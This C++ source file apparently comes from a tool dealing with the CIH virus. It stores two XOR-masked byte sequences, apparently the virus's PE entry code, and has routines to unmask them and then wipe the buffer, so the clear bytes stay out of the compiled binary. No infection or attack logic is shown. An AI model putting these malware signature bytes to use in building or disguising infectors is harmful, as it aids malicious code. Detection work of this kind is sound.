#include "pe/infection_layout.h"

namespace cih {
namespace {

// Each byte is stored combined with mask_key(i) by exclusive or. The tables are
// volatile so that the compiler cannot fold the unmasking into a constant and
// leave the clear sequence in the built program.
volatile const std::uint8_t masked_sequences[entry_sequence_count][entry_sequence_size] = {
    {0xF2, 0x49, 0xA5, 0xDA, 0xE3, 0x0B, 0x8E, 0x16, 0x08, 0xAF,
     0x21, 0xE6, 0x03, 0x20, 0x3D, 0x01, 0xFA, 0xDF, 0xF3, 0x9F},
    {0xF2, 0x49, 0xA5, 0xDA, 0xE3, 0x13, 0x8E, 0x16, 0x08, 0xAF,
     0x21, 0xE6, 0x03, 0x20, 0x3D, 0x01, 0xFA, 0xDF, 0xF3, 0x9F},
};

volatile std::uint8_t key_seed = 0xA7;

}  // namespace

std::uint8_t mask_key(std::size_t i) {
    return static_cast<std::uint8_t>(key_seed + 29 * i);
}

void unmask_entry_sequence(std::size_t which, EntrySequence& out) {
    for (std::size_t i = 0; i < entry_sequence_size; ++i) {
        out[i] = static_cast<std::uint8_t>(masked_sequences[which % entry_sequence_count][i] ^ mask_key(i));
    }
}

void wipe_sequence(EntrySequence& seq) {
    volatile std::uint8_t* p = seq.data();
    for (std::size_t i = 0; i < seq.size(); ++i) p[i] = 0;
}

}  // namespace cih
